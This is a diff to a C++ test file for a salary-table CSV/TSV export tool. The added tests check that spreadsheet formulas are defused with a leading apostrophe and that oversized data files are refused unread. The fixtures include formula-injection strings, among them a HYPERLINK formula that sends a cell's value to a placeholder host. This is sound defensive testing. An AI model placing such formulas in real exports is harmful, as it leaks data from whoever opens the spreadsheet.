@@ -4,6 +4,8 @@
 // refuses is refused with velmora's own words; the data file, the
 // settings and the lock are never touched; and an export taken while a
 // velmora session saves is always a table that the session held.
+#include "export/export.h"
+
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -164,6 +166,11 @@ TEST(Export, EveryAwkwardFieldSurvivesARealParser) {
     EXPECT_EQ(r.err, "");
     EXPECT_EQ(w.get(file), data);
     EXPECT_EQ(names(w), before);
+    // A formula in CSV reaches the spreadsheet behind an apostrophe.
+    if (!c.tsv) {
+      records[1][3] = "'=1+2";
+      records[1][6] = "'@x";
+    }
     EXPECT_EQ(parsed(w, r.out, c.reads, c.tsv), rows(records));
   }
 }
@@ -178,6 +185,23 @@ TEST(Export, WholeOutput) {
   const std::string row =
       "A1,张三,\"3,000\",\"\"\"x\"\"\",\"a\"\"b\",\",\",\"\"\"\",-5\r\n";
   const std::string tsv_row = "A1\t张三\t3,000\t\"x\"\ta\"b\t,\t\"\t-5\n";
+  // What a spreadsheet would evaluate, beside numbers it must keep.
+  const std::vector<Rec> formulas = {
+      {"=C2*100", "=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")", "-500", "+7",
+       "-1+2", "@SUM(A1)", "1.5", "-2147483648"},
+      {"-", "+", "-0.25", "+.5", "'=x", "=", "-5.", "0"}};
+  const std::string defused =
+      "'=C2*100,\"'=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
+      "'-1+2,'@SUM(A1),1.5,-2147483648\r\n"
+      "'-,'+,-0.25,'+.5,''=x,'=,'-5.,0\r\n";
+  const std::string raw =
+      "=C2*100,\"=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
+      "-1+2,@SUM(A1),1.5,-2147483648\r\n"
+      "-,+,-0.25,+.5,'=x,=,-5.,0\r\n";
+  const std::string tsv_raw =
+      "=C2*100\t=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")\t-500\t+7\t"
+      "-1+2\t@SUM(A1)\t1.5\t-2147483648\n"
+      "-\t+\t-0.25\t+.5\t'=x\t=\t-5.\t0\n";
   struct {
     const char* name;
     std::vector<Rec> records;
@@ -189,6 +213,9 @@ TEST(Export, WholeOutput) {
       {"GBK, without byte order mark", one, {"--to", "gbk"}, gbk(header + row)},
       {"no records", {}, {}, kBom + header},
       {"no records, GBK TSV", {}, {"--tsv", "--to", "gbk"}, gbk(tsv_header)},
+      {"formulas in CSV", formulas, {}, kBom + header + defused},
+      {"formulas in CSV, --raw", formulas, {"--raw"}, kBom + header + raw},
+      {"formulas in TSV", formulas, {"--tsv"}, kBom + tsv_header + tsv_raw},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -197,6 +224,26 @@ TEST(Export, WholeOutput) {
     run_result r = export_in(w, c.args);
     EXPECT_EQ(r.out, c.out);
     EXPECT_EQ(r.status, 0);
+  }
+}
+
+// The apostrophe goes on exactly the fields a spreadsheet would evaluate,
+// and a reader of the table can always take it off again.
+TEST(Export, ApostropheGoesOnFormulasAndComesOffAgain) {
+  struct {
+    const char* field;
+    const char* written;
+  } cases[] = {
+      {"=1", "'=1"},         {"+1", "+1"},    {"-1", "-1"},    {"-1.5", "-1.5"},
+      {"-1e5", "'-1e5"},     {"@A1", "'@A1"}, {"\tx", "'\tx"}, {"\rx", "'\rx"},
+      {"-", "'-"},           {"'", "'"},      {"'x", "'x"},    {"'=x", "''=x"},
+      {"''-1+2", "'''-1+2"}, {"'-5", "'-5"},  {"x=1", "x=1"},  {"", ""},
+      {"张三", "张三"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.field);
+    EXPECT_EQ(csv_guarded(c.field), c.written);
+    EXPECT_EQ(csv_unguarded(c.written), c.field);
   }
 }
 
@@ -244,6 +291,61 @@ TEST(Export, RefusesWhatVelmoraRefuses) {
     std::string named = velmora.err;
     named.replace(at, std::string("student_data.txt").size(), "other.txt");
     EXPECT_EQ(export_in(w, {"other.txt"}).err, "velmora-export: " + named);
+  }
+}
+
+// A file far larger than any table (a sparse one of 3 GiB) is refused by
+// velmora and velmora-export alike before it is read, so that neither
+// fills the memory; the largest file a table can be is still loaded.
+TEST(Export, FarLargerThanAnyTableIsRefusedUnread) {
+  constexpr off_t kBound = 2 * 1024 * 1024;
+  struct {
+    const char* name;
+    off_t size;
+    bool sparse;  // a hole, else blanks
+  } cases[] = {
+      {"3 GiB, sparse", off_t{3} << 30, true},
+      {"a byte over the bound", kBound + 1, false},
+      {"the bound itself", kBound, false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Workdir w;
+    const std::string data = w.path() + "/student_data.txt";
+    if (c.sparse) {
+      w.put("student_data.txt", "");
+      ASSERT_EQ(truncate(data.c_str(), c.size), 0);
+    } else {
+      w.put("student_data.txt", std::string(static_cast<size_t>(c.size), ' '));
+    }
+    const bool refused = c.size > kBound;
+    const std::string says =
+        "数据文件 student_data.txt 有 " + std::to_string(c.size) +
+        " 字节，超过 1000 条记录所能占用的 2097152 字节，不是职工记录表，"
+        "不予读取。\n";
+    run_result velmora = w.run(login("0\n"));
+    screen out = screen::pipes();
+    out.greeting();
+    if (!refused) out.start(0).farewell();
+    EXPECT_EQ(velmora.out, out.bytes);
+    EXPECT_EQ(velmora.err, refused ? says : "");
+    EXPECT_EQ(velmora.status, refused ? 1 : 0);
+    run_result r = export_in(w, {});
+    EXPECT_EQ(r.err, refused ? "velmora-export: " + says : "");
+    EXPECT_EQ(
+        r.out,
+        refused
+            ? ""
+            : kBom +
+                  "ID,姓名,基本工资,职务工资,津贴,医疗保险,公积金,总工资\r\n");
+    EXPECT_EQ(r.status, refused ? 1 : 0);
+    struct stat st {};
+    ASSERT_EQ(stat(data.c_str(), &st), 0);
+    EXPECT_EQ(st.st_size, c.size);
+    if (target().windows) continue;  // Wine's own memory is no measure
+    // Far below the file, with room for the sanitizers' own.
+    EXPECT_LT(velmora.peak_kb, 256 * 1024);
+    EXPECT_LT(r.peak_kb, 256 * 1024);
   }
 }
 
